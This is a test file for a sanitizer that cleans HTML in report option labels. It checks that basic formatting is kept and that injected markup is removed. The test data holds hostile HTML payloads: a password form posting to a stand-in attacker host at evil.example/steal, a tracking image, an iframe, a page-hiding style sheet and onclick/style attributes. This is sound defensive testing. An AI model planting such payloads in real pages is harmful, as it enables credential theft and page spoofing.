// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { cleanLabelHtml } from "./report_form_inputs";

const parsed = (html: string) => {
  const host = document.createElement("div");
  host.innerHTML = cleanLabelHtml(html);
  return host;
};

describe("a report option's label markup", () => {
  it("keeps bold, italics, line breaks and spans", () => {
    const host = parsed("Include <b>parked</b> <i>idle</i><br><span>time</span> <em>now</em>");
    expect(host.innerHTML).toBe(
      "Include <b>parked</b> <i>idle</i><br><span>time</span> <em>now</em>",
    );
  });

  it.each([
    [
      "a form with a password field posting outside",
      '<form action="https://evil.example/steal"><input type="password" name="password"><button>Go</button></form>Speed',
    ],
    ["an image calling outside", '<img src="https://evil.example/pixel.png">Speed'],
    ["a frame", '<iframe src="https://evil.example/"></iframe>Speed'],
    ["a style sheet", "<style>body{display:none}</style>Speed"],
    ["a link", '<a href="https://evil.example/">Speed</a>'],
    ["a link in the app", '<a href="#/login">Speed</a>'],
    [
      "attributes on an allowed tag",
      '<span style="position:fixed;inset:0" onclick="x()">Speed</span>',
    ],
    ["a select and a text area", "<select><option>a</option></select><textarea></textarea>Speed"],
    ["svg and math", '<svg><a href="https://evil.example/"><text>x</text></a></svg>Speed'],
  ])("drops %s", (_, payload) => {
    const host = parsed(payload);
    const elements = [...host.querySelectorAll("*")];
    expect(elements.filter((e) => e.tagName !== "SPAN" && e.tagName !== "B")).toEqual([]);
    expect(elements.every((e) => e.attributes.length === 0)).toBe(true);
    expect(host.textContent).toContain("Speed");
    expect(host.innerHTML).not.toMatch(/evil\.example|display:none/);
  });
});
